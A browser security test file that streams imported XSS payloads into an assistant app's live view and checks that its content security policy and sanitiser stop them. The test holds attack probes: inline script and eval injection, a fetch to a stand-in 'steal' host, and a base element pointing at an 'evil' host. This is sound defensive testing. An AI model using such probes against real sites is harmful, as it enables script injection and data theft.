/**
 * The page under attack in headless Chromium against the real host: hostile
 * answers streamed through the host's answer events, every element hovered,
 * focused and clicked, with the page's security policy in force and with it
 * bypassed (the sanitiser alone); the policy itself, kind by kind; and which
 * clicked links reach the system browser.
 */
import { join } from 'node:path';
import type { Browser, BrowserContext, Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { EventChannel, RequestChannel } from '../src/bridge/contract';
import {
  becomeSubscriber,
  endLiveSession,
  type FakeOpener,
  fakeOpener,
  startLiveSession,
} from './fixtures/subscriber';
import { CANARY_NAME, CORPUS_SIZE, type Payload, payloads } from './fixtures/xss-corpus';
import { artifactPath, FAKE_MEDIA_FLAGS, launchBrowser } from './support/browser';
import { startTestHost, type TestHost } from './support/host';

const PURIFY = join(process.cwd(), 'node_modules', 'dompurify', 'dist', 'purify.min.js');

let host: TestHost;
let browser: Browser;
let opener: FakeOpener;
const originalPath = process.env.PATH;

interface Watch {
  context: BrowserContext;
  page: Page;
  navigations: string[];
  popups: string[];
  dialogs: string[];
  consoleErrors: string[];
}

/** Runs in the page before its own scripts: the canary, the dialogs it might open, and every policy violation. */
function installTraps(canary: string) {
  const hits: string[] = [];
  const violations: { directive: string; blocked: string }[] = [];
  Object.assign(window, {
    [canary]: (what: unknown) => hits.push(String(what)),
    canaryHits: () => hits,
    policyViolations: () => violations,
  });
  for (const name of ['alert', 'confirm', 'prompt', 'print'] as const) {
    Object.assign(window, { [name]: () => hits.push(name) });
  }
  document.addEventListener('securitypolicyviolation', (event) =>
    violations.push({ directive: event.effectiveDirective, blocked: event.blockedURI }),
  );
}

async function openWatched(options: { bypassCSP: boolean }): Promise<Watch> {
  const context = await browser.newContext({
    bypassCSP: options.bypassCSP,
    viewport: { width: 1100, height: 760 },
  });
  const page = await context.newPage();
  await page.addInitScript(installTraps, CANARY_NAME);
  const watch: Watch = { context, page, navigations: [], popups: [], dialogs: [], consoleErrors: [] };
  page.on('dialog', (dialog) => {
    watch.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.on('console', (message) => {
    if (message.type() === 'error') watch.consoleErrors.push(message.text());
  });
  context.on('page', (popup) => watch.popups.push(popup.url()));
  await page.goto(host.windowUrl);
  await page.waitForFunction(() => typeof window.pallisto === 'object');
  page.on('framenavigated', (frame) => {
    if (frame === page.mainFrame()) watch.navigations.push(frame.url());
  });
  return watch;
}

const canaryHits = (page: Page) =>
  page.evaluate(() => (window as unknown as { canaryHits(): string[] }).canaryHits());
const violations = (page: Page) =>
  page.evaluate(() =>
    (
      window as unknown as { policyViolations(): { directive: string; blocked: string }[] }
    ).policyViolations(),
  );

/**
 * Streams `payload` as new answer number `position`, as the host streams answers: its
 * first half opens the answer (tags cut open mid-way included) and an update completes it.
 * Once the live view shows it, hovers, focuses and clicks every element of it from inside the page.
 */
async function showAndProvoke(page: Page, payload: Payload, position: number): Promise<number> {
  host.emit(EventChannel.responseNew, payload.text.slice(0, Math.ceil(payload.text.length / 2)));
  host.emit(EventChannel.responseUpdate, payload.text);
  return page.evaluate(
    async ([expected, probe]) => {
      // Answered after both events on the same socket, so both have been dispatched by now.
      await window.pallisto!.invoke(probe);
      const frame = () => new Promise((resolve) => requestAnimationFrame(resolve));
      const shown = () =>
        document.querySelector('[data-slot="response-pager"]')?.textContent?.includes(expected) ?? false;
      while (!shown()) await frame();
      await frame();
      const answer = document.querySelector('.markdown-answer');
      if (!answer) return 0;
      const elements = [answer, ...answer.querySelectorAll('*')];
      const mouse = ['pointerover', 'pointerenter', 'mouseover', 'mouseenter', 'mousemove'];
      const press = ['pointerdown', 'mousedown', 'pointerup', 'mouseup'];
      for (const element of elements) {
        for (const type of [...mouse, ...press])
          element.dispatchEvent(new MouseEvent(type, { bubbles: true, cancelable: true }));
        if (element instanceof HTMLElement || element instanceof SVGElement) {
          element.focus();
          element.blur();
        }
        if (element instanceof HTMLElement) element.click();
        else element.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }));
      }
      // Let failed images fire their error events and media their load events.
      await new Promise((resolve) => setTimeout(resolve, 20));
      return elements.length;
    },
    [`${position}/${position}`, RequestChannel.platform] as const,
  );
}

/** The real mouse over the first elements of the answer that have a box: moved onto and clicked. */
async function mouseOver(page: Page): Promise<number> {
  const points = await page.evaluate(() =>
    [...document.querySelectorAll('.markdown-answer *')]
      .map((element) => element.getBoundingClientRect())
      .filter((box) => box.width > 0 && box.height > 0 && box.top >= 0 && box.top < window.innerHeight)
      .slice(0, 25)
      .map((box) => [box.left + box.width / 2, box.top + box.height / 2]),
  );
  for (const [x, y] of points) {
    await page.mouse.move(x, y);
    await page.mouse.click(x, y);
  }
  return points.length;
}

/** The answer's HTML sanitised again, and parsed and serialised again: both must equal it. */
function reSanitised(page: Page) {
  return page.evaluate(() => {
    const html = document.querySelector('.markdown-answer')?.innerHTML ?? '';
    const purify = (window as unknown as { DOMPurify: { sanitize(html: string, options: object): string } })
      .DOMPurify;
    const template = document.createElement('template');
    template.innerHTML = html;
    return {
      html,
      sanitised: purify.sanitize(html, { USE_PROFILES: { html: true } }),
      reparsed: template.innerHTML,
    };
  });
}

async function expectUntouched(watch: Watch, stage: string) {
  expect(await canaryHits(watch.page), `${stage}: canary or dialog calls`).toEqual([]);
  expect(watch.dialogs, `${stage}: dialogs`).toEqual([]);
  expect(watch.popups, `${stage}: popups`).toEqual([]);
  expect(watch.navigations, `${stage}: navigations`).toEqual([]);
  expect(watch.page.url()).toBe(`${host.origin}/`);
  // Nothing an answer holds may take the bridge's place.
  expect(await watch.page.evaluate(() => typeof window.pallisto?.invoke)).toBe('function');
}

async function runCorpus(watch: Watch, options: { reSanitise: boolean }) {
  const all = payloads();
  // Counted from the live view on: the helper that starts the session reloads the page.
  watch.navigations.length = 0;
  let elements = 0;
  let mouseTargets = 0;
  const unstable: string[] = [];
  for (const [index, payload] of all.entries()) {
    elements += await showAndProvoke(watch.page, payload, index + 1);
    if (payload.name.endsWith('(raw)')) mouseTargets += await mouseOver(watch.page);
    if (options.reSanitise) {
      const again = await reSanitised(watch.page);
      if (again.sanitised !== again.html || again.reparsed !== again.html) unstable.push(payload.name);
    }
    const hits = await canaryHits(watch.page);
    expect(hits, `canary after ${payload.name}`).toEqual([]);
  }
  await expectUntouched(watch, 'after the corpus');
  expect(unstable, 'answers that changed when sanitised or parsed again').toEqual([]);
  return { answers: all.length, elements, mouseTargets };
}

beforeAll(async () => {
  opener = fakeOpener();
  process.env.PATH = `${opener.binDir}:${originalPath ?? ''}`;
  host = await startTestHost();
  browser = await launchBrowser({ args: FAKE_MEDIA_FLAGS });
  const setup = await browser.newPage();
  await setup.goto(host.windowUrl);
  await setup.waitForFunction(() => typeof window.pallisto === 'object');
  await becomeSubscriber(browser, setup, host, opener);
  await setup.close();
});

afterAll(async () => {
  await browser?.close();
  await host?.close();
  process.env.PATH = originalPath;
  opener?.remove();
});

describe('the page security policy in Chromium', () => {
  let watch: Watch;

  it('a whole journey raises no violation: every screen, a live session, a question and a screenshot', async () => {
    watch = await openWatched({ bypassCSP: false });
    const { page } = watch;
    await page.getByRole('button', { name: /Start session/ }).waitFor();
    const nav = page.getByRole('navigation', { name: 'Main' });
    for (const entry of ['AI Customization', 'History', 'Settings', 'Help', 'Home']) {
      await nav.getByRole('button', { name: entry }).click();
      await expect
        .poll(() => nav.getByRole('button', { name: entry }).getAttribute('aria-current'))
        .toBe('page');
    }
    await startLiveSession(page);
    // The helper reloads the page to read the stored audio mode; nothing after may navigate.
    watch.navigations.length = 0;
    await page.getByRole('textbox', { name: 'Message to the assistant' }).fill('How do I open?');
    await page.keyboard.press('Enter');
    await page.getByRole('heading', { name: /suggested reply/ }).waitFor();
    await page.getByRole('button', { name: /Analyse screen/ }).click();
    await page.getByRole('heading', { name: /Screen analysis/ }).waitFor();
    await endLiveSession(page);
    expect(await violations(page)).toEqual([]);
    await expectUntouched(watch, 'the journey');
  });

  // Each attack runs from a timer: code the test hands in directly would be exempt from the
  // policy as DevTools code, while a timer's callback runs as the page's own.
  it.each<[string, string, (canary: string) => void]>([
    [
      'an inline event handler',
      'script-src-attr',
      (canary) =>
        setTimeout(() => {
          const element = document.createElement('div');
          element.setAttribute('onclick', `${canary}("handler")`);
          document.body.append(element);
          element.click();
          element.remove();
        }),
    ],
    [
      'an inline script element',
      'script-src-elem',
      (canary) =>
        setTimeout(() => {
          const script = document.createElement('script');
          script.textContent = `${canary}("inline script")`;
          document.head.append(script);
        }),
    ],
    [
      'eval',
      'script-src',
      (canary) =>
        setTimeout(() => {
          try {
            // biome-ignore lint/security/noGlobalEval: the policy under test must refuse this
            eval(`${canary}("eval")`);
          } catch {
            // refused, as it must be
          }
        }),
    ],
    [
      'a script from another host',
      'script-src-elem',
      () =>
        setTimeout(() => {
          const script = document.createElement('script');
          script.src = 'https://cdn.example/x.js';
          document.head.append(script);
        }),
    ],
    [
      'a fetch to another host',
      'connect-src',
      () => setTimeout(() => fetch('https://api.example/steal').catch(() => {})),
    ],
    [
      'an image from another host',
      'img-src',
      () =>
        setTimeout(() => {
          const image = new Image();
          image.src = 'https://img.example/pixel.png';
          document.body.append(image);
        }),
    ],
    [
      'an object element',
      'object-src',
      () =>
        setTimeout(() => {
          const object = document.createElement('object');
          object.data = '/favicon.ico';
          document.body.append(object);
        }),
    ],
    [
      'a base element',
      'base-uri',
      () =>
        setTimeout(() => {
          const base = document.createElement('base');
          base.href = 'https://evil.example/';
          document.head.append(base);
          base.remove();
        }),
    ],
  ])('refuses %s with %s', async (_name, directive, attack) => {
    const { page } = watch;
    const before = (await violations(page)).length;
    await page.evaluate(attack, CANARY_NAME);
    await expect
      .poll(async () => (await violations(page)).slice(before).map((violation) => violation.directive), {
        timeout: 5000,
      })
      .toContain(directive);
    expect(await canaryHits(page)).toEqual([]);
  });

  afterAll(async () => {
    await watch?.context.close();
  });
});

// Each run streams and provokes the whole corpus: half a minute here, more on a slower or loaded machine.
describe('hostile answers streamed to the live view', { timeout: 120_000 }, () => {
  it('run nothing, open nothing and navigate nowhere with the policy in force', async () => {
    const watch = await openWatched({ bypassCSP: false });
    await startLiveSession(watch.page);
    const figures = await runCorpus(watch, { reSanitise: false })
      .then(async (result) => {
        await watch.page.screenshot({ path: artifactPath('security-corpus-last-answer.png') });
        return result;
      })
      .finally(() => endLiveSession(watch.page));
    // The sanitiser's own inert parse of a hostile answer is reported by the policy; nothing runs.
    const reported = new Map<string, number>();
    for (const { directive } of await violations(watch.page))
      reported.set(directive, (reported.get(directive) ?? 0) + 1);
    console.info(
      `policy on: ${CORPUS_SIZE} payloads in ${figures.answers} answers, ${figures.elements} elements provoked, ` +
        `${figures.mouseTargets} clicked with the mouse; reports ${JSON.stringify(Object.fromEntries(reported))}`,
    );
    await watch.context.close();
  });

  it('run nothing with the policy bypassed, and sanitising the result again changes nothing', async () => {
    const watch = await openWatched({ bypassCSP: true });
    await watch.page.addScriptTag({ path: PURIFY });
    await startLiveSession(watch.page);
    // The reload inside dropped the sanitiser loaded for the check.
    await watch.page.addScriptTag({ path: PURIFY });
    const figures = await runCorpus(watch, { reSanitise: true }).finally(() => endLiveSession(watch.page));
    console.info(
      `policy bypassed: ${figures.answers} answers, ${figures.elements} elements provoked, ${figures.mouseTargets} clicked with the mouse`,
    );
    await watch.context.close();
  });

  it('let only the plain https links through to the system browser, each as one argument', () => {
    const opened = opener.calls().filter(([address]) => !address?.includes('/local/'));
    // Clicked in both runs: the safe link, the new-window link and the clobbering link.
    const expected = ['https://example.com/safe', 'https://example.com/popup', 'https://example.com/c'];
    expect(opened.every((call) => call.length === 1)).toBe(true);
    expect(new Set(opened.map(([address]) => address))).toEqual(new Set(expected));
  });
});
